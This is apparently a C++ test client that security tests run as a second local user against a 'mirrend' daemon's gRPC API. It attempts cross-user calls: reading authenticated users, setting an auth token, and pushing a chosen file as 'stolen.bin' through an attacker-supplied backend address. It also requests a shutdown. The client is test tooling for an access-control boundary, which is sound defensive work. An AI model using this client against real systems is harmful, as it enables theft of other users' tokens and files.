// A client of the local API that the two-user tests run as another user:
//
//   mirrend_peer_client ADDRESS BACKEND FILE
//
// Over one channel to the daemon at ADDRESS it makes the calls with which
// another user of the machine would take the daemon's tokens and files or
// stop it: GetVersion, GetAuthenticatedUsers, SetAuthToken and then
// UpdateUserAvatar of FILE for a session whose backend is BACKEND (an address
// the caller listens on), Calculate of FILE, a VFS Put of FILE, and Shutdown.
// Prints one line per call, "<method> <status code>", and exits 0.

#include "mirrend/account.grpc.pb.h"
#include "mirrend/digest.grpc.pb.h"
#include "mirrend/system.grpc.pb.h"
#include "mirrend/vfs.grpc.pb.h"

#include <grpcpp/grpcpp.h>

#include <chrono>
#include <cstdio>
#include <string>

namespace {

void Report(const char* method, const grpc::Status& status) {
  std::printf("%s %d\n", method, static_cast<int>(status.error_code()));
  std::fflush(stdout);
}

// A context for one call, with the session of the attacker's backend.
std::unique_ptr<grpc::ClientContext> Context(const std::string& backend) {
  auto ctx = std::make_unique<grpc::ClientContext>();
  ctx->set_deadline(std::chrono::system_clock::now() + std::chrono::seconds(10));
  ctx->AddMetadata("qv-session-client", "peer");
  ctx->AddMetadata("qv-session-api", "http://" + backend);
  ctx->AddMetadata("qv-session-grpc-api", "http://" + backend);
  ctx->AddMetadata("qv-session-account", "peer@example.com");
  return ctx;
}

}  // namespace

int main(int argc, char** argv) {
  if (argc != 4) {
    std::fprintf(stderr, "usage: %s ADDRESS BACKEND FILE\n", argv[0]);
    return 2;
  }
  const std::string address = argv[1], backend = argv[2], file = argv[3];
  grpc::ChannelArguments args;
  args.SetInt(GRPC_ARG_ENABLE_HTTP_PROXY, 0);
  auto channel = grpc::CreateCustomChannel(address, grpc::InsecureChannelCredentials(), args);
  auto system = mirrend::SystemService::NewStub(channel);
  auto account = mirrend::AccountService::NewStub(channel);
  auto digest = mirrend::DigestService::NewStub(channel);
  auto vfs = mirrend::VFSService::NewStub(channel);

  {
    mirrend::GetVersionResponse reply;
    Report("GetVersion", system->GetVersion(Context(backend).get(), {}, &reply));
  }
  {
    mirrend::GetAuthenticatedUsersResponse reply;
    Report("GetAuthenticatedUsers", account->GetAuthenticatedUsers(Context(backend).get(), {}, &reply));
  }
  {
    mirrend::SetAuthTokenRequest request;
    request.set_token("peer-token");
    mirrend::SetAuthTokenResponse reply;
    Report("SetAuthToken", account->SetAuthToken(Context(backend).get(), request, &reply));
  }
  {
    mirrend::UpdateUserAvatarRequest request;
    request.set_path(file);
    mirrend::UpdateUserAvatarResponse reply;
    Report("UpdateUserAvatar", account->UpdateUserAvatar(Context(backend).get(), request, &reply));
  }
  {
    mirrend::CalculateDigestRequest request;
    request.set_path(file);
    mirrend::CalculateDigestResponse reply;
    Report("Calculate", digest->Calculate(Context(backend).get(), request, &reply));
  }
  {
    mirrend::VFSPutRequest request;
    request.mutable_target()->set_workspace_id("8a0c4ee8-4c1f-4b36-9d76-3f1c7e0c1a11");
    request.mutable_target()->set_repo_name("models");
    auto* path = request.add_paths();
    path->set_object_id("0b5b0f5e-0a52-4c5e-8a44-7f2b8c9d0e11");
    path->set_remote("stolen.bin");
    path->set_local(file);
    auto ctx = Context(backend);
    auto stream = vfs->Put(ctx.get(), request);
    mirrend::VFSPutResponse reply;
    while (stream->Read(&reply)) {
    }
    Report("Put", stream->Finish());
  }
  {
    mirrend::ShutdownResponse reply;
    Report("Shutdown", system->Shutdown(Context(backend).get(), {}, &reply));
  }
  return 0;
}
